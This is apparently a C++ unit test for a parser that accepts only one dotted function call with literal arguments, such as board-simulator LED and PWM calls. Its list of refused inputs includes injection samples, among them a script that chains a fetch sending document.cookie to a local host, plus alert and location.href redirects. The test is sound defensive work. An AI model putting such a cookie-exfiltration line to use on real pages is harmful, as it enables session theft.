/*
 * Checks TBoardEventCall::Parse. It takes a script to a function name and its arguments as JSON
 * text only when the script is one call of a dotted name with literal arguments, possibly behind a
 * "window.X &&" guard on the same object. Any other script gives no value.
 */
#include <gtest/gtest.h>

#include <optional>
#include <string>

#include "board/BoardEventCall.h"

namespace {

// One accepted script, with the dotted name and the JSON argument array that Parse must give for
// it.
struct TCallCase {
    const char *Script;
    const char *Function;
    const char *Arguments;
};

TEST(BoardEventCallTest, TakesOneCallWithLiteralArguments)
{
    // Literals come back as JSON: single quotes become double, escapes are decoded, 2e3 becomes
    // 2000, and blanks and a trailing semicolon fall away.
    const TCallCase Cases[] = {
        {"window.VemtoSim && VemtoSim.led(2, 1)", "VemtoSim.led", "[2,1]"},
        {"VemtoSim.reset()", "VemtoSim.reset", "[]"},
        {"  VemtoSim.pwm( 4 ,1023 ) ;  ", "VemtoSim.pwm", "[4,1023]"},
        {"window.VemtoSim && window.VemtoSim.pin(5, 0)", "window.VemtoSim.pin", "[5,0]"},
        {"show('Hello', \"world\")", "show", R"(["Hello","world"])"},
        {R"(say('it\'s \"q\" \\ \n\t\u00e9\x41'))", "say", R"(["it's \"q\" \\ \n\téA"])"},
        {"say('\xEC\x98\xA8\xEB\x8F\x84')", "say", "[\"\xEC\x98\xA8\xEB\x8F\x84\"]"},
        {"set(-1.5, 2e3, true, false, null)", "set", "[-1.5,2000,true,false,null]"},
        {"$a._b9.c$()", "$a._b9.c$", "[]"},
    };
    for (const TCallCase &Case : Cases) {
        SCOPED_TRACE(Case.Script);
        const std::optional<TBoardEventCall> Call = TBoardEventCall::Parse(Case.Script);
        // ASSERT ends the whole test at the first refused script, because Call could not be
        // dereferenced after that.
        ASSERT_TRUE(Call.has_value());
        EXPECT_EQ(Call->Function(), Case.Function);
        EXPECT_EQ(Call->Arguments(), Case.Arguments);
    }
}

// Anything that would do more than call one function with literals is refused.
TEST(BoardEventCallTest, RefusesEverythingElse)
{
    const char *const Scripts[] = {
        "",
        "window.hacked = 1",
        "VemtoSim.led(2, 1); fetch('http://127.0.0.1:8000/?' + document.cookie)",
        "VemtoSim.led(2, 1), alert(1)",
        "VemtoSim.led(x)",
        "VemtoSim.led(2 + 1)",
        "VemtoSim.led(`2`)",
        "VemtoSim.led(App.load('x'))",
        "VemtoSim['led'](2)",
        "VemtoSim.led(2)(3)",
        "VemtoSim.led(2",
        "VemtoSim.led('2)",
        "VemtoSim.led('\\q')",
        "VemtoSim.led('\\u12')",
        "VemtoSim.led(0x10)",
        "VemtoSim.led(.5)",
        "VemtoSim.led(1.)",
        "VemtoSim.led(2,)",
        "VemtoSim..led()",
        "2.led()",
        "new VemtoSim.led()",
        "window.Other && VemtoSim.led(2, 1)",
        "VemtoSim.led(2) && VemtoSim.led(3)",
        "VemtoSim.led(truex)",
        "(function(){})()",
        "location.href='http://x'",
    };
    // Each refused script is streamed into its own failure message, since this loop has no
    // SCOPED_TRACE.
    for (const char *Script : Scripts)
        EXPECT_FALSE(TBoardEventCall::Parse(Script).has_value()) << Script;
}

} // namespace
